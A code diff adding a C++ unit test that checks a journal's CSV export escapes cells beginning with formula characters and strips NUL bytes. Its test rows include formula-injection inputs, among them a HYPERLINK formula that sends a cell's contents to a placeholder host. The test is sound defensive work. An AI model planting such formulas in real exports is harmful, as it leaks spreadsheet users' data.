@@ -502,6 +502,42 @@ TEST_F(JournalTest, CsvOpensInASpreadsheet) {
     EXPECT_EQ(records[1][14], c.summary);
 }
 
+// Texts that may come from someone else's export: a spreadsheet must show them, not run them.
+TEST_F(JournalTest, CsvCellsNeverRunAsFormulas) {
+    struct Row {
+        const char* what;
+        std::string reason;
+        std::string cell;
+    };
+    const Row rows[] = {
+        {"a sum", "=1+1", "'=1+1"},
+        {"a link", "=HYPERLINK(\"http://x/\"&A1,\"点这里\")",
+         "'=HYPERLINK(\"http://x/\"&A1,\"点这里\")"},
+        {"an at sign", "@SUM(1,2)", "'@SUM(1,2)"},
+        {"a plus", "+1", "'+1"},
+        {"a minus", "-2+3", "'-2+3"},
+        {"a tab first", "\t=1", "'\t=1"},
+        {"a carriage return first", "\r=1", "'\r=1"},
+        {"an equals sign later", "问=答", "问=答"},
+        {"a NUL", std::string("甲\0乙", 7), "甲\xEF\xBF\xBD乙"},
+    };
+    Journal j(m_dir / "j.sqlite3");
+    for (const Row& r : rows) {
+        SCOPED_TRACE(r.what);
+        JournalCase c = FullCase(r.reason);
+        c.signs = r.reason;
+        j.Add(c);
+        std::stringstream out;
+        j.ExportCsv(out, {.limit = 1});
+        const std::string csv = out.str();
+        EXPECT_EQ(csv.find('\0'), std::string::npos);
+        const auto records = ReadQuotedCsv(csv.substr(3));
+        ASSERT_EQ(records.size(), 2u);
+        EXPECT_EQ(records[1][5], r.cell);
+        EXPECT_EQ(records[1][17], r.cell);
+    }
+}
+
 TEST_F(JournalTest, DamagedImportNamesTheLineAndImportsNothing) {
     Journal j(m_dir / "j.sqlite3");
     j.Add(FullCase("已有"));
